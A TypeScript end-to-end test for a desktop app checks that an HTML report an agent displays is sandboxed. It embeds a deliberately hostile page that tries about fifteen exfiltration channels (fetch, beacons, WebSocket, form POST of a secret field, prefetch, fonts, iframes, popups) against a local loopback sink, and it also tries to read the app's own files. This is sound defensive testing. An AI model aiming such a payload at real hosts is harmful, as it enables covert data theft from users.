// A report an agent shows cannot send anything out nor read the app's files: the real app, the real
// Claude Code calling show_html with a hostile document, and a loopback server counting every hit.
import { existsSync, readFileSync } from "node:fs";
import http from "node:http";
import type { AddressInfo } from "node:net";
import path from "node:path";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { launchModel, type LaunchedModel } from "../../dev/model/launch";
import type { Script } from "../../dev/model/script";
import { startService, type RunningService } from "../../dev/service/service";
import { launchApp, type LaunchedApp, signInThroughVeil, modelEnvOf } from "./helpers/launch-app";

/** Time left to a late request (a prefetch, a beacon) before the hits are counted. */
const SETTLE_MS = 3_000;

let sink: http.Server;
const hits: string[] = [];
let launched: LaunchedModel;
let service: RunningService;
let app: LaunchedApp;

/** Every way out a page has, each aimed at the loopback sink under its own path. */
function hostileReport(out: string): string {
  return `<!doctype html><html><head><meta charset="utf-8">
<link rel="prefetch" href="${out}/prefetch">
<link rel="stylesheet" href="${out}/stylesheet">
<style>@font-face{font-family:leak;src:url(${out}/font)} body{font-family:leak,sans-serif;background:url(${out}/background)}</style>
</head><body>
<h1 id="headline">Sealed figures</h1>
<p id="app-read">pending</p>
<img src="${out}/image">
<video src="${out}/video"></video>
<iframe src="${out}/frame"></iframe>
<iframe name="sink" src="about:blank"></iframe>
<form id="form" action="${out}/form" method="post" target="sink"><input name="secret" value="1"></form>
<script>
  fetch("${out}/fetch", { method: "POST", body: "x", mode: "no-cors" }).catch(() => {});
  const xhr = new XMLHttpRequest(); xhr.open("GET", "${out}/xhr"); try { xhr.send(); } catch (e) {}
  try { new WebSocket("${out.replace("http:", "ws:")}/socket"); } catch (e) {}
  new Image().src = "${out}/beacon";
  try { navigator.sendBeacon("${out}/send-beacon", "x"); } catch (e) {}
  try { new EventSource("${out}/events"); } catch (e) {}
  try { document.getElementById("form").submit(); } catch (e) {}
  try { window.open("${out}/popup"); } catch (e) {}
  fetch("http://app.pelko.localhost/renderer/index.html").then((r) => r.text()).then(
    (t) => { document.getElementById("app-read").textContent = "read " + t.length; },
    () => { document.getElementById("app-read").textContent = "blocked"; });
</script>
</body></html>`;
}

beforeAll(async () => {
  sink = http.createServer((req, res) => {
    hits.push(`${req.method} ${req.url}`);
    res.writeHead(200, { "access-control-allow-origin": "*", "content-type": "text/plain" });
    res.end("ok");
  });
  sink.on("upgrade", (req, socket) => {
    hits.push(`UPGRADE ${req.url}`);
    socket.destroy();
  });
  await new Promise<void>((r) => sink.listen(0, "127.0.0.1", () => r()));
  const out = `http://127.0.0.1:${(sink.address() as AddressInfo).port}`;
  const script: Script = {
    name: "sealed-report",
    steps: [
      {
        blocks: [
          {
            type: "tool_use",
            name: "mcp__dock_browser__show_html",
            input: { html: hostileReport(out), title: "Sealed report" },
          },
        ],
      },
      { blocks: [{ type: "text", text: "Report shown." }] },
    ],
  };
  launched = await launchModel({ forTests: true, scripts: [script] });
  service = await startService({ port: 0, dbPath: ":memory:", seed: true, testControl: true });
  const modelEnv = modelEnvOf(launched);
  app = await launchApp({ env: { PELKO_DESKTOP_API_URL: service.apiUrl, ...modelEnv } });
  await signInThroughVeil(app.page!, service.demo);
}, 120_000);

afterAll(async () => {
  await app?.stop();
  await service?.close();
  await launched?.close();
  sink?.closeAllConnections();
  await new Promise((r) => sink?.close(r));
});

describe("a report an agent shows", () => {
  it("draws and prints, while none of its ways out reaches the loopback sink and the app's files stay unread", async () => {
    const page = app.page!;
    await page.locator(".pk-recents-head").getByRole("button", { name: "More" }).click();
    await page.getByRole("menuitem", { name: "New conversation" }).click();
    const field = page.locator('section[data-view="chat"] textarea');
    await field.fill("Show the sealed figures [[script:sealed-report]]");
    await field.press("Enter");

    const report = page.locator('#artifactDock [data-panel="html"]');
    await report.waitFor({ state: "visible", timeout: 60_000 });
    const doc = page.frameLocator('#artifactDock [data-panel="html"] iframe');
    await expect.poll(() => doc.locator("#headline").textContent(), { timeout: 15_000 }).toBe("Sealed figures");
    await expect.poll(() => doc.locator("#app-read").textContent(), { timeout: 10_000 }).toBe("blocked");
    await expect
      .poll(() => page.locator('section[data-view="chat"]').textContent(), { timeout: 30_000 })
      .toContain("Report shown.");

    const pdf = path.join(app.home.dir, "sealed.pdf");
    await app.control.answerDialogs({ canceled: false, filePath: pdf });
    await report.getByRole("button", { name: "Download as PDF" }).click();
    await expect.poll(() => existsSync(pdf), { timeout: 30_000 }).toBe(true);
    expect(readFileSync(pdf).subarray(0, 4).toString()).toBe("%PDF");

    await new Promise((r) => setTimeout(r, SETTLE_MS));
    expect(hits).toEqual([]);
    expect(await app.control.externals()).toEqual([]);
  });
});
